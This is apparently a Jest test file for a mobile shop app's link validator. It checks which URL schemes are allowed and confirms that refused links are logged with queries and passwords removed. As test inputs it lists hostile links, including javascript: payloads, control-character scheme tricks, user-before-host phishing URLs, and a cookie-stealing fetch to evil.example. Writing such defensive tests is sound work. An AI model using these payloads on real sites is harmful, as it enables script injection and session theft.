import { admitLink, checkLink, loggedLink } from './linkRule';
import { debugLog } from './log';

beforeEach(() => jest.mocked(debugLog).mockClear());

describe('checkLink', () => {
  it.each([
    ['a web page', 'https://www.facebook.com/braskokitchen'],
    ['a plain http page', 'http://127.0.0.1:8080/site/brasko/about'],
    ['a page with a port, query and fragment', 'https://shop.example:8443/order?from=app#menu'],
    ['a capitalised web scheme', 'HTTPS://shop.example/'],
    ['a mixed-case web scheme', 'Http://shop.example/'],
    ['a phone number', 'tel:+441234567890'],
    ['a capitalised phone scheme', 'TEL:+441234567890'],
    ['a mail address, whose @ names a mailbox', 'mailto:orders@shop.example'],
    ['a mail address with a subject', 'mailto:orders@shop.example?subject=Order%2012'],
    ['a text message', 'sms:+441234567890?body=Hello'],
    ['Apple Maps on iOS', 'maps://?daddr=51.5072,-0.1276&q=Brasko%20Kitchen&dirflg=d'],
    ['Waze', 'waze://?ll=51.5072,-0.1276&navigate=yes'],
    ['Yandex Maps, with a host of its own', 'yandexmaps://maps.yandex.ru/?pt=-0.1276,51.5072'],
    ['Sygic, a dotted scheme', 'com.sygic.aura://coordinate|-0.1276|51.5072|drive'],
    ['OsmAnd on Android', 'osmand.geo://?q=51.5072,-0.1276'],
    ['Mapy.cz on iOS', 'szn-mapy://www.mapy.cz/zakladni?x=-0.1276&y=51.5072'],
  ])('allows %s: %j', (_what, link) => {
    expect(checkLink(link)).toEqual({ isAllowed: true });
  });

  it.each([
    ['a script', 'javascript:alert(1)', 'scheme not allowed'],
    ['a capitalised script', 'JavaScript:alert(1)', 'scheme not allowed'],
    ['a shouted script', 'JAVASCRIPT:alert(1)', 'scheme not allowed'],
    ['a script dressed as a web address', 'javascript://shop.example/%0Aalert(1)', 'scheme not allowed'],
    ['inline data', 'data:text/html,<script>alert(1)</script>', 'scheme not allowed'],
    ['a local file', 'file:///data/data/com.shop.app/databases/app.db', 'scheme not allowed'],
    ['an Android intent', 'intent://scan/#Intent;scheme=zxing;package=com.example;end', 'scheme not allowed'],
    ['an old script scheme', 'vbscript:msgbox(1)', 'scheme not allowed'],
    ['a blob', 'blob:https://shop.example/5f2b', 'scheme not allowed'],
    ['a blank page', 'about:blank', 'scheme not allowed'],
    ['another app of the phone', 'fb://profile/1234', 'scheme not allowed'],
    ['a store app link', 'market://details?id=com.shop.app', 'scheme not allowed'],
    ['Naver Map, which the chooser never offers here', 'nmap://map?lat=1&lng=2', 'scheme not allowed'],
    ['a scheme-less page', 'www.facebook.com/brasko', 'no scheme'],
    ['a path from the root', '/site/brasko', 'no scheme'],
    ['scheme-relative', '//evil.example/', 'no scheme'],
    ['a space in front', ' https://shop.example/', 'blank or control character'],
    ['a space in front of a script', ' javascript:alert(1)', 'blank or control character'],
    ['a tab inside the scheme', 'java\tscript:alert(1)', 'blank or control character'],
    ['a line break inside the scheme', 'java\nscript:alert(1)', 'blank or control character'],
    ['a null character in front', '\u0000javascript:alert(1)', 'blank or control character'],
    ['an escape character in front', '\u001bhttps://shop.example/', 'blank or control character'],
    ['a C1 control character', 'https://shop.example/\u0085', 'blank or control character'],
    ['a no-break space in front', '\u00a0https://shop.example/', 'blank or control character'],
    ['a byte-order mark in front', '\ufeffjavascript:alert(1)', 'blank or control character'],
    ['a space behind', 'https://shop.example/ ', 'blank or control character'],
    ['a user before the host', 'https://shop@evil.example', 'credentials'],
    ['a user and password', 'https://a:b@host', 'credentials'],
    ['a user that looks like the shop', 'https://shop.example@evil.example/order', 'credentials'],
    ['an empty user', 'https://@evil.example/', 'credentials'],
    ['a user on a maps app', 'waze://user@evil.example/?ll=1,2', 'credentials'],
    ['a user on a plain http page', 'HTTP://admin:admin@192.168.0.1/', 'credentials'],
    ['a web address with one slash', 'https:/shop.example/deals', 'not a web address'],
    ['a web address without a host', 'https:///order', 'not a web address'],
    ['a backslash for the slash', 'https:\\\\evil.example', 'not a web address'],
    ['a port that is not a number', 'https://shop.example:port/', 'not a web address'],
  ])('refuses %s: %j as %j', (_what, link, reason) => {
    expect(checkLink(link)).toEqual({ isAllowed: false, reason });
  });

  it.each([
    ['the empty text', '', 'no scheme'],
    ['undefined', undefined, 'not text'],
    ['null', null, 'not text'],
    ['a number', 42, 'not text'],
    ['an object holding a link', { url: 'https://shop.example/' }, 'not text'],
  ])('refuses %s', (_what, link, reason) => {
    expect(checkLink(link)).toEqual({ isAllowed: false, reason });
  });

  it('reads the query as the query: an @ there is no user', () => {
    expect(checkLink('https://shop.example/share?to=ann@mail.example')).toEqual({ isAllowed: true });
    expect(checkLink('https://shop.example/#ann@mail.example')).toEqual({ isAllowed: true });
  });
});

describe('loggedLink', () => {
  it.each([
    ['https://shop.example/order?token=abc123&phone=07700900123', 'https://shop.example/order'],
    ['https://shop.example/order#card=4111', 'https://shop.example/order'],
    ['https://a:b@host/account?x=1', 'https://host/account'],
    ['https://shop@evil.example', 'https://evil.example'],
    ['javascript:alert(1)', 'javascript:alert(1)'],
    ['sms:+441234567890?body=my%20address', 'sms:+441234567890'],
    ['mailto:orders@shop.example?subject=Order', 'mailto:orders@shop.example'],
    ['intent://scan/#Intent;scheme=zxing;end', 'intent://scan/'],
  ])('logs %j as %j', (link, logged) => {
    expect(loggedLink(link)).toBe(logged);
  });
});

describe('admitLink', () => {
  it('lets an allowed link through without a word', () => {
    expect(admitLink('tel:+441234567890')).toBe(true);
    expect(debugLog).not.toHaveBeenCalled();
  });

  it('logs a refused link with its reason, without its query or its password', () => {
    expect(admitLink('https://ann:secret@evil.example/pay?card=4111#cvc')).toBe(false);
    expect(debugLog).toHaveBeenCalledTimes(1);
    expect(debugLog).toHaveBeenCalledWith('A link was refused', {
      reason: 'credentials',
      link: 'https://evil.example/pay',
    });
    expect(JSON.stringify(jest.mocked(debugLog).mock.calls)).not.toMatch(/secret|4111|cvc/);
  });

  it('logs a script link by its scheme and text, without what follows a question mark', () => {
    expect(admitLink('javascript:fetch("https://evil.example/?c="+document.cookie)')).toBe(false);
    expect(debugLog).toHaveBeenCalledWith('A link was refused', {
      reason: 'scheme not allowed',
      link: 'javascript:fetch("https://evil.example/',
    });
  });

  it.each([
    ['the empty text', ''],
    ['undefined', undefined],
    ['null', null],
  ])('refuses %s, which is no link at all, without logging it', (_what, link) => {
    expect(admitLink(link)).toBe(false);
    expect(debugLog).not.toHaveBeenCalled();
  });

  it('logs a value that is not text by its kind only', () => {
    expect(admitLink(42)).toBe(false);
    expect(debugLog).toHaveBeenCalledWith('A link was refused', { reason: 'not text', link: 'number' });
  });
});
